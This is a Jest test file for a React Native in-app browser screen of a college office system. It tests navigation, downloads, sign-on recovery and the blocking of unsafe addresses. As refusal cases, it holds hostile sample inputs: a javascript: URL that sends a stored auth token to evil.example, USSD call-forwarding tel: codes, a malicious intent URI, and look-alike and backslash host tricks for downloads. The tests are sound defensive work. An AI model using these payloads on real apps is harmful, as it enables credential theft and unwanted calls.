import { act, fireEvent, screen, waitFor } from '@testing-library/react-native';
import { Alert, Dimensions, Modal } from 'react-native';

import { ENDPOINTS, USER_AGENT } from '#/core/endpoints';
import { settings } from '#/core/settings';
import { passwordSignOn } from '#/features/signon/passwordSignOn';
import { preLogin } from '#/features/signon/preLogin';
import { backDouble } from '#/platform/back';
import { files } from '#/platform/files';
import { linking } from '#/platform/linking';
import { webViewDouble } from '#/platform/webView/webViewDouble';
import { toast } from '#/ui/toast';

import { openWebViewScreen } from './__tests__/WebViewScreenTestHarness';
import { ARROW_DISABLED, ARROW_ENABLED } from './HeaderArrows';

// React Native's status bar batches on setImmediate, which hangs the unmount under fake timers.
jest.mock('#/navigation/ScreenStatusBar', () => ({ ScreenStatusBar: () => null }));
/**
 * Jest lifts jest.mock calls above the declarations and lets a factory use outer variables only
 * when their names start with "mock", so the prefix must stay.
 */
const mockDevice = { takesAndroidPaths: true };
// The getter puts off reading mockDevice until the device is used, after the constant has its
// value.
jest.mock('#/platform/device', () => ({
  get device() {
    return mockDevice;
  },
}));
jest.mock('#/features/signon/passwordSignOn', () => ({ passwordSignOn: jest.fn() }));
jest.mock('#/features/signon/preLogin', () => ({ preLogin: jest.fn() }));
// Remembers the ids on screen, because the screen does not start a recovery while the
// "loginExpired" notice is active. Toasts without an id are recorded as calls but never become
// active.
jest.mock('#/ui/toast', () => {
  const active = new Set<string>();
  return {
    toast: {
      show: jest.fn(({ id }: { id?: string }) => id && active.add(id)),
      hide: jest.fn((id: string) => active.delete(id)),
      isActive: (id: string) => active.has(id),
    },
    ToastHost: () => null,
  };
});

const mockedSignOn = jest.mocked(passwordSignOn);
const mockedPreLogin = jest.mocked(preLogin);
const mockedToast = jest.mocked(toast);

// A page of the college: on the origin the settings give the office system.
const OA = new URL(settings.servers.oa).origin;
const OA_HOST = new URL(settings.servers.oa).host;
const OA_NAME = new URL(settings.servers.oa).hostname;
const FIRST_URL = `${OA}/oa/index`;
const COLLEGE_PAGE = `${OA}/oa/doc`;
const COLLEGE_FILE = `${OA}/att/1.pdf`;
const CAS_LOGIN = ENDPOINTS.APP_SERVER_LOGIN_LOGINPAGE_PREFIX + encodeURIComponent(FIRST_URL);

let openURL: jest.SpyInstance;

beforeEach(() => {
  // Goes before clearAllMocks: clearing forgets recorded calls but not the set of active ids, and
  // in this order it also drops the record of this very call.
  toast.hide('loginExpired');
  jest.clearAllMocks();
  webViewDouble.reset();
  // Succeeds by default and keeps links inside the test; tests about failures replace the answer
  // with a rejection.
  openURL = jest.spyOn(linking, 'openURL').mockResolvedValue(undefined);
  mockDevice.takesAndroidPaths = true;
});

afterEach(() => jest.restoreAllMocks());

/**
 * A function and not a constant, since a recovery mounts a second web view and later steps must
 * reach that one.
 */
const page = () => webViewDouble.current;
/**
 * Looks below the button for the first node with a text stroke, which is the drawn icon, so the
 * test sees the real colour and not just the disabled flag.
 */
const arrowColor = (label: string) =>
  screen.getByLabelText(label).findAll((node) => typeof node.props.stroke === 'string')[0]?.props
    .stroke as string;
/**
 * Lists texts in the order they were shown; a toast hidden since then is still in the list.
 */
const textsShown = () => mockedToast.show.mock.calls.map(([options]) => options.text);

describe('header', () => {
  it('starts with both arrows disabled and follows the page history', () => {
    openWebViewScreen({ title: '财务系统' });
    act(() => page().finishLoad('首页'));
    expect(screen.getByLabelText('后退')).toBeDisabled();
    expect(screen.getByLabelText('前进')).toBeDisabled();
    expect(arrowColor('后退')).toBe(ARROW_DISABLED);

    act(() => void page().navigate(`${OA}/oa/list`, '列表'));
    expect(screen.getByLabelText('后退')).toBeEnabled();
    expect(arrowColor('后退')).toBe(ARROW_ENABLED);
    expect(screen.getByLabelText('前进')).toBeDisabled();

    fireEvent.press(screen.getByLabelText('后退'));
    expect(page().calls).toEqual(['goBack']);
    expect(screen.getByLabelText('后退')).toBeDisabled();
    expect(screen.getByLabelText('前进')).toBeEnabled();
    fireEvent.press(screen.getByLabelText('前进'));
    expect(page().current().url).toBe(`${OA}/oa/list`);
    // A title given by the opener stays for every page.
    expect(screen.getByRole('header', { name: '财务系统' })).toBeTruthy();
  });

  it('follows the page title when opened without one', () => {
    const { currentRoute } = openWebViewScreen({ title: '' });
    act(() => page().finishLoad('办公系统'));
    expect(screen.getByText('办公系统')).toBeTruthy();
    act(() => void page().navigate(`${OA}/oa/doc`, '公文'));
    expect(screen.getByText('公文')).toBeTruthy();
    expect(currentRoute()?.params).toEqual({
      title: '公文',
      url: FIRST_URL,
      canGoBack: true,
      canGoForward: false,
    });
  });

  it('keeps the title inside the window less 200 points, on one line', () => {
    openWebViewScreen({ title: '一个非常非常长的标题'.repeat(5) });
    const title = screen.getByRole('header', { name: /一个非常/ });
    expect(title.props.numberOfLines).toBe(1);
    // The 200 points are the room kept for the arrows and the capsule: a window of 750 leaves 550
    // for the title.
    const width = Dimensions.get('window').width - 200;
    // Climbs from the text found by its role to the surrounding box, whose style array holds the
    // computed width as its own entry.
    expect(title.parent?.parent?.props.style).toEqual(expect.arrayContaining([{ width }]));
  });

  it('loads the route address with the client user agent under a loading indicator', () => {
    openWebViewScreen({ title: '财务系统' });
    expect(page().initialUrl).toBe(FIRST_URL);
    expect(page().userAgent).toBe(USER_AGENT);
    expect(screen.getByLabelText('页面加载中')).toBeTruthy();
    act(() => page().finishLoad('首页'));
    expect(screen.queryByLabelText('页面加载中')).toBeNull();
  });

  it('closes the screen with the close button', () => {
    const { currentRoute } = openWebViewScreen({ title: '财务系统' });
    fireEvent.press(screen.getByLabelText('关闭'));
    expect(currentRoute()?.name).toBe('Screen');
  });

  it('closes the screen with the hardware back key even when the page has history', () => {
    const { currentRoute } = openWebViewScreen({ title: '财务系统' });
    act(() => void page().navigate(`${OA}/oa/list`));
    act(() => backDouble.press());
    expect(currentRoute()?.name).toBe('Screen');
    expect(webViewDouble.all[0]?.calls).toEqual([]);
  });
});

describe('menu sheet', () => {
  it('reloads the current page and closes', async () => {
    openWebViewScreen({ title: '财务系统' });
    fireEvent.press(screen.getByLabelText('更多'));
    expect(screen.getByRole('header', { name: '更多' })).toBeTruthy();
    fireEvent.press(screen.getByLabelText('重新加载'));
    expect(page().calls).toEqual(['reload']);
    // It slides away first.
    await waitFor(() => expect(screen.queryByLabelText('重新加载')).toBeNull());
  });

  it("closes on the phone's back key and leaves the page open", async () => {
    const { currentRoute } = openWebViewScreen({ title: '财务系统' });
    fireEvent.press(screen.getByLabelText('更多'));
    const modal = screen.UNSAFE_getAllByType(Modal).find((m) => m.props.visible);
    act(() => modal?.props.onRequestClose());
    await waitFor(() => expect(screen.queryByLabelText('重新加载')).toBeNull());
    expect(currentRoute()?.name).toBe('WebViewScreen');
  });

  it('opens the first address in the browser and stays open, silently on failure', async () => {
    openWebViewScreen({ title: '财务系统' });
    act(() => void page().navigate(`${OA}/oa/list`));
    openURL.mockRejectedValue(new Error('no browser'));
    const alert = jest.spyOn(Alert, 'alert');
    fireEvent.press(screen.getByLabelText('更多'));
    await act(async () => fireEvent.press(screen.getByLabelText('在浏览器中打开')));
    expect(openURL).toHaveBeenCalledWith(FIRST_URL);
    expect(screen.getByLabelText('在浏览器中打开')).toBeTruthy();
    expect(alert).not.toHaveBeenCalled();
    fireEvent.press(screen.getByLabelText('关闭菜单'));
    await waitFor(() => expect(screen.queryByLabelText('在浏览器中打开')).toBeNull());
  });
});

describe('page requests', () => {
  it('hands telephone links to the system and shows a refusal', async () => {
    openWebViewScreen({ title: '财务系统' });
    openURL.mockRejectedValueOnce(new Error('No Activity found'));
    const alert = jest.spyOn(Alert, 'alert').mockImplementation(() => undefined);
    await act(async () => void page().navigate('tel:025-12345678'));
    // Refused and handed over are separate facts: the web view must not load the address itself
    // even though the system receives it.
    expect(page().refused).toEqual(['tel:025-12345678']);
    expect(openURL).toHaveBeenCalledWith('tel:025-12345678');
    expect(alert).toHaveBeenCalledWith('无法打开: No Activity found', undefined, undefined, {
      cancelable: false,
    });
  });

  it.each([
    ['android', ['goBack']],
    // iOS names the page still shown in its error, never the failing address.
    ['ios', []],
  ] as const)('on %s, steps back over a failed telephone load: %p', (platform, calls) => {
    webViewDouble.platform = platform;
    openWebViewScreen({ title: '财务系统' });
    act(() => void page().navigate(`${OA}/oa/contact`));
    act(() => page().loadError('tel:110'));
    expect(page().calls).toEqual(calls);
  });

  it('downloads attachment links under the overlay, with the header still usable', async () => {
    let finish: () => void = () => undefined;
    const download = jest.spyOn(files, 'download').mockImplementation(
      () =>
        new Promise((resolve) => {
          finish = () => resolve({ status: 200, url: '', header: () => null });
        }),
    );
    jest.spyOn(files, 'exists').mockResolvedValue(false);
    jest.spyOn(files, 'move').mockResolvedValue(undefined);
    jest.spyOn(files, 'open').mockResolvedValue(undefined);
    const { currentRoute } = openWebViewScreen({ title: '财务系统' });
    act(() => void page().navigate(`${OA}/file?operate=Download&id=1`));
    expect(page().refused).toEqual([`${OA}/file?operate=Download&id=1`]);
    await waitFor(() => expect(download).toHaveBeenCalledTimes(1));
    expect(screen.getByText('附件下载中')).toBeTruthy();
    await act(async () => finish());
    await waitFor(() => expect(screen.queryByText('附件下载中')).toBeNull());
    expect(textsShown()).toEqual([]);

    act(() => page().fileDownload(`${OA}/att/2.pdf`));
    await waitFor(() => expect(download).toHaveBeenCalledTimes(2));
    fireEvent.press(screen.getByLabelText('关闭'));
    expect(currentRoute()?.name).toBe('Screen');
  });

  it('loads download addresses in place off the Android paths', () => {
    mockDevice.takesAndroidPaths = false;
    openWebViewScreen({ title: '财务系统' });
    act(() => void page().navigate(`${OA}/file?operate=Download&id=1`));
    expect(page().refused).toEqual([]);
  });
});

describe('sign-on recovery', () => {
  beforeEach(() => jest.useFakeTimers());
  afterEach(() => jest.useRealTimers());

  it('signs on again and shows the first address in a new web view', async () => {
    mockedSignOn.mockResolvedValue({ success: true, message: '' });
    openWebViewScreen({ title: '' });
    act(() => void page().navigate(`${OA}/oa/list`, '列表'));
    await act(async () => void page().navigate(CAS_LOGIN, '统一身份认证'));

    expect(mockedSignOn).toHaveBeenCalledWith('20160001', 'Staff#2016pass');
    expect(screen.queryByTestId('webView')).toBeNull();
    expect(screen.getByLabelText('正在重新连接')).toBeTruthy();
    expect(mockedToast.show.mock.calls.map(([options]) => options)).toEqual([
      { id: 'loginExpired', text: '与服务器断开连接,正在重新连接...', sticky: true },
      { text: '重新连接成功' },
    ]);
    expect(mockedToast.hide).toHaveBeenCalledWith('loginExpired');
    expect(mockedPreLogin).toHaveBeenCalledWith(0, expect.any(Function));

    act(() => mockedPreLogin.mock.calls[0]![1]!());
    act(() => jest.advanceTimersByTime(499));
    expect(screen.queryByTestId('webView')).toBeNull();
    act(() => jest.advanceTimersByTime(1));
    expect(webViewDouble.all).toHaveLength(2);
    expect(page().initialUrl).toBe(FIRST_URL);
    act(() => page().finishLoad('办公系统'));
    expect(screen.getByLabelText('后退')).toBeDisabled();
    expect(screen.getByText('办公系统')).toBeTruthy();
  });

  it('keeps the spinner and shows the server message when the credentials are refused', async () => {
    mockedSignOn.mockResolvedValue({ success: false, message: '密码错误' });
    openWebViewScreen({ title: '财务系统' });
    await act(async () => void page().navigate(CAS_LOGIN));
    // Ten seconds without another toast or a pre-login show that a refusal is final and is not
    // tried again by itself.
    act(() => jest.advanceTimersByTime(10_000));
    expect(textsShown()).toEqual(['与服务器断开连接,正在重新连接...', '密码错误']);
    expect(mockedPreLogin).not.toHaveBeenCalled();
    expect(screen.getByLabelText('正在重新连接')).toBeTruthy();
    expect(screen.queryByTestId('webView')).toBeNull();
  });

  it('shows "网络异常" for a transport failure', async () => {
    // A rejected promise has no server message to show, unlike an answer with success false, so a
    // fixed text appears.
    mockedSignOn.mockRejectedValue(new Error('Network request failed'));
    openWebViewScreen({ title: '财务系统' });
    await act(async () => void page().navigate(CAS_LOGIN));
    expect(textsShown()).toEqual(['与服务器断开连接,正在重新连接...', '网络异常']);
    expect(screen.getByLabelText('正在重新连接')).toBeTruthy();
  });

  // The columns are the case, the changes to the sign-on data, the loading flag of the report and
  // whether the notice is already active. Each row breaks one condition for starting and keeps the
  // others met.
  it.each([
    ['the sign-on is not a CAS one', { isCasLogin: false }, false, false],
    ['the page is still loading', {}, true, false],
    ['the notice is already on screen', {}, false, true],
  ])('does not start when %s', async (_case, authInfo, loading, noticeShown) => {
    // Showing the notice makes its id active. The mockClear that follows drops the recorded call
    // but not the id, so the later assertion counts only what the screen shows.
    if (noticeShown) mockedToast.show({ id: 'loginExpired', text: '' });
    mockedToast.show.mockClear();
    openWebViewScreen({ title: '财务系统' }, authInfo);
    await act(async () => page().emit({ url: CAS_LOGIN, loading }));
    expect(mockedSignOn).not.toHaveBeenCalled();
    expect(mockedToast.show).not.toHaveBeenCalled();
    expect(screen.getByTestId('webView')).toBeTruthy();
  });
});

describe('pages that must not reach the app', () => {
  it.each([
    'javascript:fetch("https://evil.example/?"+localStorage.getItem("@authInfo"))',
    'data:text/html,<script>alert(1)</script>',
    'blob:http://localhost:8080/0b8a',
    'file:///data/data/app/files/download/x.html',
    'about:blank',
  ])('opens no web view for the first address %p', (url) => {
    openWebViewScreen({ title: '待办', url });
    // The check comes before a web view is mounted, so none of these addresses is ever given to
    // one; the list holds each double created, not just the current one.
    expect(webViewDouble.all).toHaveLength(0);
    expect(screen.getByText('无法打开此页面')).toBeTruthy();
    expect(screen.getByLabelText('后退')).toBeDisabled();
    expect(openURL).not.toHaveBeenCalled();
  });

  it.each([
    'tel:*21*13800138000%23',
    'intent://scan/#Intent;scheme=zxing;package=com.evil;end',
    'javascript:alert(1)',
    'file:///data/data/cn.edu.quvex/files/download/x.html',
  ])('opens no refused first address %p from the browser menu item', async (url) => {
    openWebViewScreen({ title: '待办', url });
    // The header and its menu still work when the first address is refused, so the browser item
    // needs the same check and answers with a toast.
    fireEvent.press(screen.getByLabelText('更多'));
    await act(async () => fireEvent.press(screen.getByLabelText('在浏览器中打开')));
    expect(openURL).not.toHaveBeenCalled();
    expect(textsShown()).toContain('无法打开此页面');
  });

  it('hands a telephone first address to the system, as a page link would be', () => {
    openWebViewScreen({ title: '', url: 'tel:0571-86001234' });
    expect(webViewDouble.all).toHaveLength(0);
    // Nothing was pressed: opening the screen is enough to hand the number over, and no web view
    // is created for it.
    expect(openURL).toHaveBeenCalledWith('tel:0571-86001234');
  });

  it('lets no frame inside the page dial or text without a tap (iOS tells the frame)', () => {
    webViewDouble.platform = 'ios';
    mockDevice.takesAndroidPaths = false;
    openWebViewScreen({ title: '财务系统' });
    // A request from a frame that no tap caused. Such requests are refused without reaching the
    // system; the same number with navigation type 'click' is handed over below, though it also
    // comes from a frame.
    const origin = { isTopFrame: false, navigationType: 'other' };
    act(() => void page().navigate('sms:10086?body=subscribe', '', { origin }));
    act(() => void page().navigate('tel:10086', '', { origin }));
    expect(openURL).not.toHaveBeenCalled();
    expect(page().refused).toEqual(['sms:10086?body=subscribe', 'tel:10086']);
    const tapped = { isTopFrame: false, navigationType: 'click' };
    act(() => void page().navigate('tel:10086', '', { origin: tapped }));
    expect(openURL).toHaveBeenCalledWith('tel:10086');
  });

  it("opens a filled-in message or mail from the page only on a tap (iOS's navigationType)", () => {
    webViewDouble.platform = 'ios';
    mockDevice.takesAndroidPaths = false;
    openWebViewScreen({ title: '财务系统' });
    const script = { isTopFrame: true, navigationType: 'other' };
    act(() => void page().navigate('sms:10086?body=TD', '', { origin: script }));
    act(() => void page().navigate('mailto:x@quvex.edu.cn?body=hi', '', { origin: script }));
    expect(openURL).not.toHaveBeenCalled();
    const tapped = { isTopFrame: true, navigationType: 'click' };
    act(() => void page().navigate('sms:10086?body=TD', '', { origin: tapped }));
    expect(openURL).toHaveBeenCalledWith('sms:10086?body=TD');
  });

  it('opens them on Android, whose request event tells no tap', async () => {
    webViewDouble.platform = 'android';
    openWebViewScreen({ title: '财务系统' });
    await act(async () => void page().navigate('mailto:x@quvex.edu.cn?body=hi'));
    expect(openURL).toHaveBeenCalledWith('mailto:x@quvex.edu.cn?body=hi');
  });

  it("closes the screen on the platform's other back action (the browser's Back)", () => {
    const { currentRoute } = openWebViewScreen({ title: '财务系统' });
    act(() => void page().navigate(`${OA}/oa/list`));
    act(() => backDouble.browserBack());
    expect(currentRoute()?.name).toBe('Screen');
    expect(webViewDouble.all[0]?.calls).toEqual([]);
  });
});

describe('sign-on recovery limits', () => {
  beforeEach(() => jest.useFakeTimers());
  afterEach(() => jest.useRealTimers());

  async function recoverOnce() {
    mockedSignOn.mockResolvedValue({ success: true, message: '' });
    const utils = openWebViewScreen({ title: '' });
    act(() => void page().navigate(`${OA}/oa/list`, '列表'));
    await act(async () => void page().navigate(CAS_LOGIN, '统一身份认证'));
    act(() => mockedPreLogin.mock.calls[0]![1]!());
    act(() => jest.advanceTimersByTime(500));
    return utils;
  }

  it('stops after one recovery when the first address leads to the login page again', async () => {
    await recoverOnce();
    // The fresh web view lands on the login page again (for example a 403 for this service).
    await act(async () => page().emit({ url: CAS_LOGIN, loading: false }));
    // A second report of the same landing must not sign on either; the count of one below is the
    // recovery made in recoverOnce.
    await act(async () => page().emit({ url: CAS_LOGIN, loading: false }));
    expect(mockedSignOn).toHaveBeenCalledTimes(1);
    expect(textsShown().filter((t) => t === '重新连接成功')).toHaveLength(1);
    expect(textsShown()).toContain('重新登录后页面仍要求登录，请稍后重试');
    // The screen stays usable: the page is shown, and it can be closed.
    expect(screen.getByTestId('webView')).toBeTruthy();
    expect(screen.getByLabelText('关闭')).toBeEnabled();
  });

  it('recovers again once an ordinary page has loaded in between, a minute later', async () => {
    await recoverOnce();
    // The page load and the full minute are both put in before the next landing, which then counts
    // as a new expiry.
    act(() => page().finishLoad('办公系统'));
    act(() => jest.advanceTimersByTime(60_000));
    await act(async () => void page().navigate(CAS_LOGIN));
    expect(mockedSignOn).toHaveBeenCalledTimes(2);
  });

  it('disables both arrows while no page is shown', async () => {
    mockedSignOn.mockReturnValue(new Promise(() => undefined));
    openWebViewScreen({ title: '财务系统' });
    act(() => void page().navigate(`${OA}/oa/list`));
    act(() => page().goBack());
    expect(screen.getByLabelText('后退')).toBeDisabled();
    expect(screen.getByLabelText('前进')).toBeEnabled();
    act(() => void page().navigate(`${OA}/oa/next`));
    await act(async () => void page().navigate(CAS_LOGIN));
    expect(screen.getByLabelText('正在重新连接')).toBeTruthy();
    expect(screen.getByLabelText('后退')).toBeDisabled();
    expect(screen.getByLabelText('前进')).toBeDisabled();
  });

  it('ends the notice when the screen closes mid-recovery, and shows nothing later', async () => {
    let answer: (value: { success: boolean; message: string }) => void = () => undefined;
    // Keeps the resolver so that the sign-on can be answered after the screen is gone.
    mockedSignOn.mockReturnValue(new Promise((resolve) => (answer = resolve)));
    const { currentRoute } = openWebViewScreen({ title: '财务系统' });
    await act(async () => void page().navigate(CAS_LOGIN));
    expect(toast.isActive('loginExpired')).toBe(true);
    fireEvent.press(screen.getByLabelText('关闭'));
    expect(currentRoute()?.name).toBe('Screen');
    // Closing has to end the sticky notice itself, since the recovery that would have hidden it no
    // longer has a screen to finish on.
    expect(toast.isActive('loginExpired')).toBe(false);
    // The late success arrives with no screen left and must not announce a reconnection.
    await act(async () => answer({ success: true, message: '' }));
    expect(textsShown()).not.toContain('重新连接成功');
  });

  it('gives up after 20 s of no answer and lets a later landing try again', async () => {
    mockedSignOn.mockReturnValueOnce(new Promise(() => undefined));
    openWebViewScreen({ title: '财务系统' });
    await act(async () => void page().navigate(CAS_LOGIN));
    // The asynchronous form lets promise callbacks run between timers, so the steps after the 20 s
    // limit are done when the assertions read the toasts.
    await act(async () => jest.advanceTimersByTimeAsync(20_000));
    // An id left active would block the next landing, because no recovery starts while the notice
    // is on screen.
    expect(toast.isActive('loginExpired')).toBe(false);
    expect(textsShown()).toContain('网络异常');
  });
});

describe('downloads that are no attachment', () => {
  beforeEach(() => jest.useFakeTimers());
  afterEach(() => jest.useRealTimers());

  it('a download ending on the login page keeps nothing and starts the recovery', async () => {
    mockedSignOn.mockResolvedValue({ success: true, message: '' });
    jest.spyOn(files, 'download').mockResolvedValue({
      status: 200,
      url: CAS_LOGIN,
      header: () => 'text/html',
    });
    const remove = jest.spyOn(files, 'remove').mockResolvedValue(undefined);
    jest.spyOn(files, 'exists').mockResolvedValue(false);
    const open = jest.spyOn(files, 'open').mockResolvedValue(undefined);
    openWebViewScreen({ title: '财务系统' });
    await act(async () => void page().navigate(`${OA}/file?operate=Download&id=1`));
    await waitFor(() => expect(mockedSignOn).toHaveBeenCalledTimes(1));
    expect(remove).toHaveBeenCalled();
    expect(open).not.toHaveBeenCalled();
    expect(textsShown()).toContain('与服务器断开连接,正在重新连接...');
  });
});

describe('Android decisions answered after the 250 ms deadline', () => {
  // Lets a download run to its end without touching the disk and returns the two spies whose calls
  // are counted.
  function attachmentReplies() {
    const download = jest
      .spyOn(files, 'download')
      .mockResolvedValue({ status: 200, url: '', header: () => null });
    jest.spyOn(files, 'exists').mockResolvedValue(false);
    jest.spyOn(files, 'move').mockResolvedValue(undefined);
    const open = jest.spyOn(files, 'open').mockResolvedValue(undefined);
    return { download, open };
  }

  it('downloads an attachment once when the web view also downloads it', async () => {
    const { download, open } = attachmentReplies();
    openWebViewScreen({ title: '财务系统' });
    const address = `${OA}/file?operate=Download&id=1`;
    // The library let the load go: the reply is no page, so its download listener fires too.
    act(() => void page().navigate(address, '', { late: true }));
    act(() => page().fileDownload(address));
    await waitFor(() => expect(open).toHaveBeenCalledTimes(1));
    expect(download).toHaveBeenCalledTimes(1);
  });

  it.each(['tel:110', 'sms:10086', 'mailto:helpdesk@quvex.edu.cn'])(
    'hands %s over once and steps back over the error page it leaves',
    async (address) => {
      openWebViewScreen({ title: '财务系统' });
      act(() => void page().navigate(`${OA}/oa/contact`));
      await act(async () => void page().navigate(address, '', { late: true }));
      await act(async () => void page().navigate(address));
      expect(openURL).toHaveBeenCalledTimes(1);
      expect(page().calls).toEqual(['goBack']);
    },
  );
});

describe('numbers from pages', () => {
  // The second column is what the system receives, undefined meaning nothing. Numbers with a star
  // or hash are dropped, also when written as %2A or %23. A number followed by commas is cut
  // there, so 'tel:10086,,*1#' becomes 'tel:10086', and a message body keeps its encoding.
  it.each([
    ['tel:*21*13800138000%23', undefined],
    ['tel:%2A%2306%23', undefined],
    ['tel:**21*13800138000#', undefined],
    ['tel:10086,,*1#', 'tel:10086'],
    ['sms:*100#?body=x', undefined],
    ['sms:10086?body=%E6%9F%A5%E8%AF%A2', 'sms:10086?body=%E6%9F%A5%E8%AF%A2'],
  ])('%s reaches the system as %p', async (address, handed) => {
    openWebViewScreen({ title: '财务系统' });
    await act(async () => void page().navigate(address));
    // Holds in both outcomes: whether or not a number is handed on, the web view does not load the
    // address.
    expect(page().refused).toEqual([address]);
    if (handed) expect(openURL).toHaveBeenCalledWith(handed);
    else expect(openURL).not.toHaveBeenCalled();
  });
});

describe('downloads from where the app cannot trust them', () => {
  it.each([
    ['a college attachment asked for by a foreign page', 'https://evil.example/x', COLLEGE_FILE],
    ['a foreign address on a college page', COLLEGE_PAGE, 'https://evil.example/a.apk'],
    ['a look-alike host', COLLEGE_PAGE, `http://${OA_NAME}.evil.example/a.pdf`],
    ['another port of a college host', COLLEGE_PAGE, `http://${OA_NAME}:1/a.pdf`],
    ['a page on another port of a college host', `http://${OA_NAME}:1/`, COLLEGE_FILE],
    ['another scheme of a college origin', COLLEGE_PAGE, `https://${OA_HOST}/a.pdf`],
    ['a host before a backslash', COLLEGE_PAGE, `https://evil.example\\@${OA_HOST}/a.pdf`],
    ['a page on a host before a backslash', `https://evil.example\\@${OA_HOST}/`, COLLEGE_FILE],
    ["a frame's blob address", COLLEGE_PAGE, 'blob:https://evil.example/8d1e'],
    ['a data address', COLLEGE_PAGE, 'data:application/pdf;base64,JVBERi0='],
    ['a file address', COLLEGE_PAGE, 'file:///data/data/cn.edu.quvex/files/secret'],
    ['a page without an address', '', COLLEGE_FILE],
  ])('refuses %s with a toast and fetches nothing', async (_case, pageUrl, address) => {
    const download = jest.spyOn(files, 'download');
    openWebViewScreen({ title: '财务系统' });
    act(() => page().emit({ url: pageUrl, loading: false }));
    await act(async () => page().fileDownload(address));
    expect(download).not.toHaveBeenCalled();
    expect(textsShown()).toEqual(['已阻止非学校系统的下载']);
    expect(screen.queryByText('附件下载中')).toBeNull();
  });

  it('takes the attachment pattern from the page itself only', () => {
    webViewDouble.platform = 'ios';
    const download = jest.spyOn(files, 'download');
    openWebViewScreen({ title: '财务系统' });
    // The address belongs to the college, but the request comes from a frame without a tap, so it
    // must not start a download.
    const origin = { isTopFrame: false, navigationType: 'other' };
    act(() => void page().navigate(COLLEGE_FILE, '', { origin }));
    expect(download).not.toHaveBeenCalled();
  });
});

describe('pages that try to loop the sign-on recovery', () => {
  beforeEach(() => jest.useFakeTimers());
  afterEach(() => jest.useRealTimers());

  it.each([
    ['a foreign page in between', 'https://evil.example/bounce'],
    ['reports without an address', ''],
  ])('signs on once a minute at most with %s', async (_case, between) => {
    mockedSignOn.mockResolvedValue({ success: true, message: '' });
    openWebViewScreen({ title: '' });
    // Twelve rounds of 4 s make 48 s, which stays below the minute that has to pass between two
    // recoveries, so one sign-on is the most allowed.
    for (let round = 0; round < 12; round += 1) {
      await act(async () => page().emit({ url: between, loading: false }));
      await act(async () => page().emit({ url: CAS_LOGIN, loading: false }));
      // Answers the latest pre-login, if there is one; the 4 s that follow exceed the 500 ms wait,
      // so the web view is back before the next round.
      act(() => mockedPreLogin.mock.calls.at(-1)?.[1]?.());
      act(() => jest.advanceTimersByTime(4_000));
    }
    expect(mockedSignOn).toHaveBeenCalledTimes(1);
  });

  it('still recovers a real expiry a minute after the last one', async () => {
    mockedSignOn.mockResolvedValue({ success: true, message: '' });
    openWebViewScreen({ title: '' });
    await act(async () => void page().navigate(CAS_LOGIN));
    act(() => mockedPreLogin.mock.calls[0]![1]!());
    act(() => jest.advanceTimersByTime(500));
    act(() => page().finishLoad('办公系统'));
    await act(async () => void page().navigate(CAS_LOGIN));
    expect(mockedSignOn).toHaveBeenCalledTimes(1);
    act(() => jest.advanceTimersByTime(60_000));
    act(() => void page().navigate(`${OA}/oa/list`));
    await act(async () => void page().navigate(CAS_LOGIN));
    expect(mockedSignOn).toHaveBeenCalledTimes(2);
  });
});
